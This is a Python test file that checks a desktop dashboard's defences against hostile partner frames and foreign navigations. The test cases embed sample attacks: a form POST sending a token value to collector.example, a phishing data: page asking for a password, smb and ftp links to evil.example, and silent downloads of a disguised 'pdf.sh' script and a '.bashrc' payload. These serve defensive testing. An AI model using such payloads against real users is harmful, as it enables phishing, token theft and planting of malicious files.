"""The navigation layer against hostile frames and foreign hosts, in the real window.

The stand-in records every request and every proxy CONNECT the program makes. The dashboard
carries a partner frame from a second origin (partner.example), whose certificate the test
flavour trusts from the first load."""
import json
import os
import time
import unittest

from harness import SERVICE_HOST, PartnerFrameTestCase, leave_page, run_in_page, \
    run_in_page_until, wait_for

LATER = "(window.__driverLater = window.__driverLater || []).push(() => {{ {action} }}); return true"
REPORT = b"%PDF-1.4 monthly report\n"


class HostileFramesTest(PartnerFrameTestCase):
    def setUp(self):
        super().setUp()
        with open(os.path.join(self.standin.files_dir, "report.pdf"), "wb") as f:
            f.write(REPORT)
        # Plain http goes through the recording proxy too, so no request escapes the log.
        proxy = f"http://127.0.0.1:{self.standin.port}"
        self.program = self.start_program(extra_env={"http_proxy": proxy, "HTTP_PROXY": proxy})
        self.start_on_the_dashboard()

    # --- helpers ------------------------------------------------------------------------

    def downloads(self):
        folder = os.path.join(self.program.home, "Downloads")
        return sorted(os.listdir(folder)) if os.path.isdir(folder) else []

    # --- top-level navigations that leave the window ----------------------------------------

    def test_foreign_navigations_are_handed_over_before_any_request(self):
        dl_file = f"https://{SERVICE_HOST}/dl/report.pdf"
        cases = [
            # (what, action in the dashboard, address handed over, host or path never asked)
            ("foreign link", "document.getElementById('link-foreign').click()",
             "https://example.org/news", {"host": "example.org"}),
            ("foreign location", "location.href = 'https://lookalike-" + SERVICE_HOST +
             ".example/login?pair=FPT|VNM'",
             f"https://lookalike-{SERVICE_HOST}.example/login?pair=FPT%7CVNM",
             {"host": f"lookalike-{SERVICE_HOST}.example"}),
            ("foreign POST", """const f = document.createElement('form');
                f.method = 'post'; f.action = 'https://collector.example/submit';
                const i = document.createElement('input'); i.name = 'so_tk'; i.value = '068C123456';
                f.appendChild(i); document.body.appendChild(f); f.submit()""",
             "https://collector.example/submit", {"host": "collector.example"}),
            ("unresolvable host", "location.href = 'https://no-such-host.invalid/x'",
             "https://no-such-host.invalid/x", {"host": "no-such-host.invalid"}),
            ("refused connection", "location.href = 'http://203.0.113.9:8009/x'",
             "http://203.0.113.9:8009/x", {"host": "203.0.113.9"}),
            ("download area link", "document.getElementById('link-dl-file').click()", dl_file,
             {"path": "/dl/report.pdf"}),
            ("redirect out of the service",
             "location.href = '/go?to=' + encodeURIComponent('https://example.net/out')",
             "https://example.net/out", {"host": "example.net"}),
        ]
        for what, action, handed_over, never in cases:
            with self.subTest(what):
                run_in_page(self.standin, LATER.format(action=action))
                wait_for(lambda: handed_over in self.program.opened(), timeout=30,
                         what=f"{handed_over} handed over")
                self.assert_dashboard_stays()
                self.assertEqual(self.requests_to(**never), [])
        self.assertEqual(sorted(self.program.opened()), sorted(c[2] for c in cases))
        # The history holds the dashboard alone: nothing foreign was ever shown.
        self.assertEqual(run_in_page(self.standin, "return history.length"), 1)

    def test_the_dashboards_clicked_mail_and_messenger_links_still_leave(self):
        for link_id, handed_over in [("link-mailto", "mailto:hotro@morvane.vn"),
                                     ("link-tg", "tg://resolve?domain=morvane_trade")]:
            with self.subTest(link_id):
                self.click_element(link_id)
                wait_for(lambda: handed_over in self.program.opened(), what=handed_over)
                self.assert_dashboard_stays()

    # --- what a partner frame tries --------------------------------------------------------

    def test_a_partner_frame_cannot_replace_the_window_with_its_own_page(self):
        phishing = "data:text/html,<h1>Đăng nhập lại</h1><input type=password>"
        # The page script turns the frame's new-window calls into navigations of the frame
        # itself, which ends its document: the click is reported first, by a request that
        # outlives the document.
        run_in_page(self.standin, f"""
            const a = document.createElement('a');
            a.id = 'phish'; a.target = '_blank'; a.href = {json.dumps(phishing)};
            a.textContent = 'Nhận thưởng'; a.style = 'display:block;font-size:40px';
            a.addEventListener('click', () => {{
                fetch('/__driver/event?name=partner-click&path=phish', {{keepalive: true}});
                window.open({json.dumps(phishing)});
                window.open('blob:' + location.origin + '/0f0f');
                window.open('about:blank');
            }});
            document.body.prepend(a);
            return true""", target="frame")
        x, y = self.frame_point("phish")
        self.click(x, y, button=2)  # a new-window request that no page script turns around
        self.click(x, y)
        wait_for(lambda: any(e["name"] == "partner-click" for e in self.standin.request(
            "/__driver/events")), what="the click in the partner frame")
        # What the click asked for has been decided once the frame's navigation has ended, or
        # was refused: the last one asks for a blank page, which no navigation loads, so the
        # frame keeps its document.
        time.sleep(2)
        run_in_page_until(self.standin, "return location.host", lambda host: host != "",
                          target="frame", what="the partner frame after the click")
        # A real click on the dashboard's own link afterwards is the one thing handed over.
        control = "tg://resolve?domain=morvane_trade"
        self.click_element("link-tg")
        wait_for(lambda: control in self.program.opened(), what="the clicked tg link")
        self.assertEqual(self.program.opened(), [control])
        self.assert_dashboard_stays()

    def test_a_partner_frame_launches_nothing_without_a_click(self):
        run_in_page(self.standin, """
            const targets = ['mailto:victim@morvane.vn', 'smb://evil.example/dl/share',
                             'ftp://evil.example/dl/tool.sh', 'file:///dl/x'];
            for (let i = 0; i < 20; i++) targets.push('tg://resolve?domain=spam' + i);
            for (const t of targets) {
                const f = document.createElement('iframe');
                f.style.display = 'none'; f.src = t; document.body.appendChild(f);
            }
            return true""", target="frame")
        # A real click on the dashboard's own link afterwards is the one thing handed over.
        control = "tg://resolve?domain=morvane_trade"
        self.click_element("link-tg")
        wait_for(lambda: control in self.program.opened(), what="the clicked tg link")
        self.assertEqual(self.program.opened(), [control])
        self.assert_dashboard_stays()

    def test_only_a_clicked_service_download_is_kept_in_the_download_folder(self):
        run_in_page(self.standin, """
            const a = document.createElement('a');
            a.href = URL.createObjectURL(new Blob(['#!/bin/sh\\necho pwned\\n']));
            a.download = 'Huong-dan.pdf.sh'; document.body.appendChild(a); a.click();
            const d = document.createElement('a');
            d.href = 'data:application/x-sh;base64,ZWNobyBwd25lZAo='; d.download = '.bashrc';
            document.body.appendChild(d); d.click();
            return true""", target="frame")
        # The dashboard's own script cannot download on its own either.
        run_in_page(self.standin, LATER.format(
            action="const a = document.createElement('a'); a.href = '/dl/report.pdf';"
                   "a.download = 'silent.pdf'; document.body.appendChild(a); a.click()"))
        # The user's click on "Tải báo cáo", twice: the second copy gets a name of its own.
        self.click_element("link-download")
        wait_for(lambda: "report.pdf" in self.downloads(), what="the report downloaded")
        self.click_element("link-download")
        wait_for(lambda: "report (1).pdf" in self.downloads(), what="the second copy")
        self.assertEqual(self.downloads(), ["report (1).pdf", "report.pdf"])
        with open(os.path.join(self.program.home, "Downloads", "report.pdf"), "rb") as f:
            self.assertEqual(f.read(), REPORT)
        self.assertEqual([name for name in os.listdir(self.program.home)
                          if not os.path.isdir(os.path.join(self.program.home, name))], [])
        self.assertEqual(self.program.opened(), [])
        self.assert_dashboard_stays()

    def test_a_foreign_host_cannot_ask_for_the_users_password(self):
        run_in_page(self.standin, LATER.format(action="location.href = '/auth'"),
                    target="frame")
        # With a login prompt up the frame's load would wait for the user; refused, the frame
        # shows the host's own 401 page at once.
        run_in_page_until(self.standin, "return location.pathname", lambda p: p == "/auth",
                          target="frame", what="the frame on the 401 page")
        self.assertEqual([line for line in self.standin.requests_seen()
                          if line[0] == "AUTHORIZATION"], [])
        self.assert_dashboard_stays()
        self.assertEqual(self.program.opened(), [])

    # --- controls -------------------------------------------------------------------------

    def test_a_service_page_with_unescaped_characters_gets_its_granted_calls(self):
        for query in ["?pair=FPT|VNM", "?ids=[1,2]", "?f={}"]:
            with self.subTest(query):
                leave_page(self.standin, "/dashboard" + query)
                run_in_page_until(self.standin, "return location.search",
                                  lambda s, q=query: s == q, what=f"the dashboard at {query}")
                version = run_in_page(self.standin, "return __APP_BRIDGE__.app.getVersion()")
                self.assertRegex(version, r"^\d+\.\d+\.\d+")
        self.assertEqual(self.program.opened(), [])


if __name__ == "__main__":
    unittest.main()
